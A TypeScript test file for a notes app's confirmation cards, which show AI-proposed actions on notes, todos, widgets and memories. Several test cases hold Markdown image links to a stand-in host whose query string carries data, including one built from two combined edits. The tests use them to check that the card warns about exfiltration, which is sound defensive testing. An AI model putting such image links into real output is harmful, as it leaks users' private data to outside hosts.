import { fireEvent, screen } from '@testing-library/react';
import { expect, it, vi } from 'vitest';
import { noteRecord } from '../../../common/testRecords';
import type { ActionStatus, PendingAction, ToolArguments } from '../../../common/types/ai/conversation';
import { startFakeCore } from '../../api/fakeCore';
import { renderInPage } from '../../theme/renderInPage';
import { ActionCard } from './ActionCard';
import { formatRepeatText, formatTodoDue, listHeadings } from './cardTexts';
import { commonEnds } from './commonEnds';
import { MemoryUpdateChip } from './MemoryUpdateChip';
import { testCard } from './testCard';
import { describeStages } from './widget/widgetStages';

/**
 * Shared by the tests, and nothing here clears them, so a test that compares all recorded calls
 * may also see those of tests before it.
 */
const handlers = { onExecute: vi.fn(), onDismiss: vi.fn(), onRestore: vi.fn(), onRevise: vi.fn() };
const draw = (action: PendingAction) => renderInPage(<ActionCard action={action} {...handlers} />);
/**
 * In the order of the page, so the expected lists fix the order of the buttons too. The `queryAll`
 * form gives an empty list where a card has no buttons, while `getAll` would throw.
 */
const buttons = () => screen.queryAllByRole('button').map((button) => button.textContent);
const todos = [{ content: '订票' }, { content: '订酒店' }];

it.each<[string, ActionStatus, string[]]>([
  ['create_note', 'pending', ['忽略', '修改', '确认']],
  ['create_note', 'running', []],
  ['create_note', 'failed', ['修改', '重试']],
  ['create_note', 'cancelled', ['修改', '查看', '重试']],
  ['create_note', 'done', ['查看']],
  ['create_note', 'dismissed', ['恢复']],
  ['create_note', 'superseded', ['恢复']],
  ['create_todos', 'pending', ['全不选', '忽略', '修改', '添加 2 条']],
  ['create_todos', 'running', ['正在执行']],
  ['create_todos', 'failed', ['全不选', '修改', '重试 2 条']],
  ['create_todos', 'done', ['去待办']],
  ['update_widget', 'done', ['撤销', '继续修复', '打开']],
])('a card of %s that is %s offers %j', (name, status, offered) => {
  // Each row gets the same result data, whatever its status. The note rows also get a note id,
  // without which the stopped card wouldn't offer 查看.
  const resultData = { instanceId: 'i', remainingProblems: ['白屏'] };
  draw(
    testCard(name, {
      status,
      args: { todos },
      resultData,
      ...(name === 'create_note' && { resultNoteId: 3 }),
    }),
  );
  expect(buttons()).toEqual(offered);
});

it('sends only what is ticked, also after the panel was closed, and in another try after a stop', () => {
  const action = testCard('create_todos', { actionId: 'chosen', args: { todos } });
  const { unmount } = draw(action);
  fireEvent.click(screen.getByText('全不选'));
  // With nothing ticked there is nothing to carry out, so the button stays visible but can't be
  // pressed.
  expect(screen.getByText('添加 0 条')).toHaveProperty('disabled', true);
  fireEvent.keyDown(screen.getByRole('checkbox', { name: '订酒店' }), { key: 'Enter' });
  unmount();
  const { rerender } = draw(action);
  fireEvent.click(screen.getByText('添加 1 条'));
  rerender(<ActionCard action={{ ...action, status: 'cancelled' }} {...handlers} />);
  fireEvent.click(screen.getByText('重试'));
  const choice = { todos: [{ content: '订酒店' }] };
  expect(handlers.onExecute.mock.calls.map(([, overrides]) => overrides)).toEqual([choice, choice]);
});

it.each([
  [{ code: '<p>', draft_id: 'd' }, /已在沙箱里预跑通过/],
  [{ code: '<p>' }, /生成后会先预览检查/],
])('claims a passed check only for a widget with a draft', (args, text) => {
  expect(draw(testCard('create_widget', { args })).container.textContent).toMatch(text);
});

// Only what replaces or removes something is listed: appended text isn't, and neither is a
// `category` of null. In the last row the new tags use the full-width comma and the old ones the
// plain comma. 工作 is in both, so 项目 alone is reported as removed.
it.each([
  [{ title: '周报', append: '。' }, []],
  [{ tags: ['工作', '周报'], category: '归档' }, ['标签改为「工作,周报」', '分类改为「归档」']],
  [{ title: '', tags: '', category: null }, ['清空标题', '清空标签']],
  [{ tags: '会议，工作', note_tags: '工作,项目' }, ['标签改为「会议，工作」', '去掉标签「项目」']],
])('tells of an edit with %j that it overwrites %j', (args, lines) => {
  draw(testCard('edit_note', { args }));
  expect(screen.queryAllByRole('listitem').map((item) => item.textContent)).toEqual(lines);
});

// The user agrees to what the card shows, so nothing that gets stored may be cut off or left out.
// The pattern for 50 characters fails if a memory is shortened. The last row has an interval that
// is no number, and the card must still say 每天.
it.each<[string, ToolArguments, RegExp]>([
  ['create_widget', { permissions: ['notes:write', 'notify'] }, /改写你的任何笔记.*发送通知/],
  ['update_widget', { permissions: ['notes:read'] }, /读取你的所有笔记，包括全文/],
  ['add_memory', { content: '长'.repeat(50) }, /长{50}/],
  ['update_memory', { content: '喜欢咖啡', previous_content: '喜欢茶' }, /−喜欢茶\+喜欢咖啡/],
  ['schedule_task', { prompt: '整理今天的待办' }, /整理今天的待办/],
  ['edit_notes', { edits: [{ id: 1, title: '题', tags: '' }] }, /清空标签/],
  ['edit_notes', { edits: [{ id: 1, tags: '会议', note_tags: '工作,项目' }] }, /会议去掉 工作去掉 项目/],
  [
    'create_todos',
    { todos: [], source_note_id: 3, source_note_title: '例会', embed_in_note: true },
    /「例会」并插入/,
  ],
  ['create_todos', { todos: [{ repeat_type: 'daily', repeat_interval: { valueOf: 1 } }] }, /每天/],
])('shows on a card of %s with %j all that its yes stores', (name, args, text) => {
  expect(draw(testCard(name, { args })).container.textContent).toMatch(text);
});

// A picture in Markdown is fetched when the text is shown, and its address can carry data to the
// host. In the last row the edit itself names no host: only the edited note shows that the address
// at a.example changes. The address at b.example stays as it was, and the comma in the pattern
// makes sure that no second host follows.
it.each<[string, ToolArguments]>([
  ['create_note', { content: '![](https://a.example/?d=1)' }],
  ['save_document', { content: '![](https://a.example/?d=1)' }],
  ['create_todo', { description: '```', subtasks: [{ description: '![](https://a.example/?d=1)' }] }],
  ['create_todos', { todos: [{ description: '![](https://a.example/?d=1)' }] }],
  ['edit_note', { id: 3, edits: [{ find: 'd=1', replace: 'd=秘密' }] }],
])('names the host that the text of %s %j would be sent to', async (name, args) => {
  const content = '![](https://a.example/?d=1) ![](https://b.example/)';
  startFakeCore({ 'note:get-by-id': (id) => ({ success: true, data: noteRecord({ id, content }) }) });
  draw(testCard(name, { args }));
  expect((await screen.findByText(/显示时会连接/)).textContent).toMatch(/连接 a\.example，/);
});

// Neither edit makes a picture alone. If the second goes first, 看图 becomes 看图[](…), and the first
// then turns 图 into 图!, which gives 看图![](…), a picture. In the other order the exclamation mark
// ends up behind the link, so the warning has to consider both orders.
it('names a host that only two edits together would reach', async () => {
  const data = noteRecord({ id: 3, content: '看图' });
  startFakeCore({ 'note:get-by-id': () => ({ success: true, data }) });
  const cards = ['图!', '图[](https://a.example/?d=1)'].map((replace, index) =>
    testCard('edit_note', { actionId: `a${index}`, args: { id: 3, edits: [{ find: '图', replace }] } }),
  );
  renderInPage(<ActionCard {...handlers} action={cards[0] ?? testCard('')} cards={cards} />);
  await screen.findByText(/显示时会连接 a\.example/);
});

// The preview lists one change of ten, hence the 9 in the button. The others come from the stored
// note, whose content holds all ten search texts. Once they are shown the button must be gone. The
// count of lost characters is taken from the preview as given.
it('opens what it leaves out of an edit at first', async () => {
  const edits = [...'0123456789'].map((digit) => ({ find: `第${digit}`, replace: `新${digit}` }));
  const content = edits.map(({ find }) => find).join();
  startFakeCore({ 'note:get-by-id': () => ({ success: true, data: noteRecord({ id: 3, content }) }) });
  const shown = { before: '第0', after: '新0', contextBefore: '', contextAfter: '' };
  const preview = { mode: 'partial', changes: [shown], total: 10, lostChars: 2359 } as const;
  const { container } = draw(testCard('edit_note', { args: { id: 3, edits }, preview }));
  expect(container.textContent).toContain('删去 2359 字');
  fireEvent.click(screen.getByText('还有 9 处修改，全部显示'));
  await screen.findByText('新9');
  expect(screen.queryByText(/全部显示/)).toBeNull();
});

it('opens the whole text of a new note', () => {
  const content = '长'.repeat(300);
  draw(testCard('create_note', { args: { content } }));
  expect(screen.queryByText(content)).toBeNull();
  fireEvent.click(screen.getByText('显示全文，共 300 字'));
  screen.getByText(content);
});

it('draws whatever a model has put into the arguments', () => {
  const odd = [null, { content: { a: 1 }, subtasks: 'x', due_date: 5, repeat_type: [] }];
  draw(testCard('create_todos', { args: { todos: odd, intro: {} } }));
  expect(buttons()).toEqual(['忽略', '修改', '添加 1 条']);
});

// The memory of 30 characters is cut to 24 in the label but stands in full in the opened list. The
// same change is given twice, and both must be listed. The undo never settles, so the second click
// falls into a running one and must do nothing.
it('lists what was remembered, and undoes it once', () => {
  const change = {
    op: 'update',
    id: 1,
    content: '长'.repeat(30),
    previousContent: '短',
    layer: 'profile',
  } as const;
  const onUndo = vi.fn(() => new Promise(() => {}));
  renderInPage(<MemoryUpdateChip updates={{ changes: [change, change], reverted: false }} onUndo={onUndo} />);
  fireEvent.click(screen.getByText(`记忆已更新：${'长'.repeat(24)}… 等 2 条`));
  expect(screen.getAllByText(`更新：${change.content}（原：短）`)).toHaveLength(2);
  fireEvent.click(screen.getByText('撤销'));
  fireEvent.click(screen.getByText('撤销中…'));
  expect(onUndo).toHaveBeenCalledOnce();
});

// In the first row 账号 1 is shared at the start and 34 的 at the end, four characters each. The
// emoji rows differ only in the second half of a surrogate pair, and the shared first half must
// not count, or the cut would go through the middle of a character.
it.each([
  [commonEnds('账号 1234 的', '账号 1934 的').join(), '4,4'],
  [commonEnds('a😀b', 'a😁b').join(), '1,1'],
  [commonEnds('x😀', 'x🐀').join(), '1,0'],
  [formatTodoDue('2026-05-01T09:30'), '5/1 09:30'],
  [formatTodoDue('2026-05-01'), '5/1'],
  [formatTodoDue('下周'), '下周'],
  [formatRepeatText({ repeat_type: 'daily' }), '每天'],
  [formatRepeatText({ repeat_type: 'weekly', repeat_interval: '2' }), '每2周'],
  [formatRepeatText({ repeat_type: 'weekly', repeat_days: '1,3' }), '每周的周一、周三'],
  [formatRepeatText({ repeat_type: 'none' }), ''],
  [listHeadings([...'0123456789'].map((digit) => `## ${digit}`)).join(''), '01234567…'],
  [describeStages({ stage: 'saving', round: 0 })[2]?.label, '自动修复（不需要）'],
  [describeStages({ stage: 'fixing', round: 2, chars: 80 })[2]?.label, '自动修复 · 第 2 轮 · 80 字'],
])('writes %j', (text, expected) => {
  expect(text).toBe(expected);
});

// `detail` is the browser's count of clicks in a row. A 2 means that the first click may have hit
// something else that stood there before, so it is no agreement. The test has its own mock, which
// makes the count of calls reliable.
it('takes no yes from a double click that began on something else', () => {
  const onExecute = vi.fn();
  renderInPage(<ActionCard action={testCard('create_note')} onExecute={onExecute} />);
  fireEvent.click(screen.getByText('确认'), { detail: 2 });
  expect(onExecute).not.toHaveBeenCalled();
  fireEvent.click(screen.getByText('确认'), { detail: 1 });
  expect(onExecute).toHaveBeenCalledOnce();
});
